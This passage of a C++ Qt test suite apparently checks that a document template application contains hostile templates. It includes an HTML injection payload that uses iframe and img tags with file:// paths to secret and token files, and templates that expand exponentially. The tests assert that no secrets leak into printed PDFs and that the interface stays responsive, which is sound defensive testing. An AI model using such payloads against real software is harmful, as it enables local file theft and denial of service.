            "<iframe src='file://@TOKEN@'></iframe><img src='file://@SECRET@'>");
        QVERIFY(WriteTemplate({{QStringLiteral("@IN-PRINT@"), Fill(frames)}}));
        DocumentWindow* w = OpenTemplate();
        QVERIFY(w);
        QString error;
        const QByteArray pdf = DocumentPdfBuilder::Build(w->Document(), &error);
        QVERIFY2(!pdf.isEmpty(), qPrintable(error));
        const QString path = OutputPath(QStringLiteral("containment-print.pdf"));
        QVERIFY(WriteFile(path, pdf));
        QProcess text;
        text.start(QStringLiteral("pdftotext"), {path, QStringLiteral("-")});
        QVERIFY(text.waitForFinished(60000));
        const QString printed = QString::fromUtf8(text.readAllStandardOutput());
        QVERIFY2(printed.contains(QStringLiteral("ДОГОВОР")), qPrintable(printed));
        QVERIFY2(!printed.contains(kSecret) && !printed.contains(kToken), qPrintable(printed));
        QVERIFY(!Holds(pdf, kSecret) && !Holds(pdf, kToken));
        QProcess images;
        images.start(QStringLiteral("pdfimages"), {QStringLiteral("-list"), path});
        QVERIFY(images.waitForFinished(60000));
        const QStringList rows = QString::fromUtf8(images.readAllStandardOutput()).split(QLatin1Char('\n'), Qt::SkipEmptyParts);
        QVERIFY2(rows.size() >= 3, qPrintable(rows.join('\n')));  // two heading lines, then the stamp
        QCOMPARE(m_listener->connections, 0);
    }

    // Answers that name other answers ten times over twelve levels: the
    // window opens at once, the document shows the red error in place of
    // the text that would grow without end, and the program answers.
    void answersGrowingWithoutEndShowTheRedError() {
        const QString source = ReadHostile(QStringLiteral("Растущий шаблон.ordv.txt"));
        QVERIFY(!source.isEmpty());
        QVERIFY(WriteFile(m_templatePath, QByteArray::fromStdString(PackTemplateSource(source.toStdString()))));
        DocumentWindow* w = OpenTemplate();
        QVERIFY(w);
        WebPane* pane = w->DocumentPane();
        QVERIFY(WaitFor([&] { return Text(pane).contains(QStringLiteral("Конец.")); }));
        QVERIFY(RunJs(pane, QStringLiteral("document.querySelectorAll('font[color=red]').length")).toInt() > 0);
        QVERIFY(Text(pane).size() < 100000);
        // The interview page still opens.
        QVERIFY(ShowInterviewPage(w, 1));
        QVERIFY(Text(w->DataEntryPane()).contains(QStringLiteral("Уровень 0")));
    }

    // Answers that name the next level three times over twelve levels down
    // to a leaf of a thousand letters, in twenty paragraphs and five
    // captions: every key rebuilds the captions and the document. A key and
    // a click on the tab's close button, given while such a build runs,
    // are taken: the key reaches the answer and the file, and the window
    // closes.
    void aKeyAndACloseClickAreTakenWhileAHostileBuildRuns() {
        QString source = QStringLiteral("[page setup]\nmarker: 86\n\n[text]\nsection\n  kind: 1\n  included: 1\n");
        for (int i = 1; i <= 20; ++i)
            source += QStringLiteral("  paragraph\n    included: 1\n    text: Абзац %1: {Ур1}\n").arg(i);
        source += QStringLiteral("\n[interview]\npage\n  name: Ответы\n"
                                 "  question\n    name: Поле\n    prompt: Ответ\n    type: 2\n");
        for (int i = 1; i <= 5; ++i)
            source += QStringLiteral("  question\n    name: Подпись%1\n    prompt: Подпись %1 {Ур1}\n    type: 2\n").arg(i);
        for (int level = 1; level <= 12; ++level) {
            const QString next = QStringLiteral("{Ур%1}").arg(level + 1);
            source += QStringLiteral("  question\n    name: Ур%1\n    prompt: Уровень %1\n    type: 2\n    answer: %2\n")
                          .arg(level)
                          .arg(level < 12 ? next + next + next : QString(1000, QChar(0x044F)));
        }
        QVERIFY(WriteFile(m_templatePath, QByteArray::fromStdString(PackTemplateSource(source.toStdString()))));
        QVERIFY(Start({m_templatePath}));
        DocumentWindow* w = Main()->ActiveDocument();
        QVERIFY(WindowReady(w));
        QVERIFY(ShowInterviewPage(w, 1));
        FocusField(w->DataEntryPane(), QStringLiteral("0"));
        QElapsedTimer time;
        time.start();
        // The first key starts the builds; the second key and the click
        // come while they run.
        Type(w->DataEntryPane(), QStringLiteral("ё"));
        Type(w->DataEntryPane(), QStringLiteral("ж"));
        QTabBar* tabs = Main()->Tabs()->tabBar();
        QWidget* close = tabs->tabButton(Main()->Tabs()->indexOf(w), QTabBar::RightSide);
        QVERIFY(close);
        QTest::mouseClick(close, Qt::LeftButton);
        QVERIFY(WaitFor([&] { return Main()->Documents().isEmpty(); }, 300000));
        qInfo() << "the key and the close took" << time.elapsed() << "ms";
        CKveldDoc saved;
        QVERIFY(saved.LoadDocument(ToCString(m_templatePath)));
        CPar* field = supply_contract::FindQuestion(saved, L"Поле");
        QVERIFY(field);
        QCOMPARE(Q(field->m_header.m_strValue), QStringLiteral("ёж"));
    }
};

int RunContainmentGuiTests(int argc, char** argv) {
    ContainmentGuiTest test;
    return QTest::qExec(&test, argc, argv);
}

#include "ContainmentGuiTest.moc"
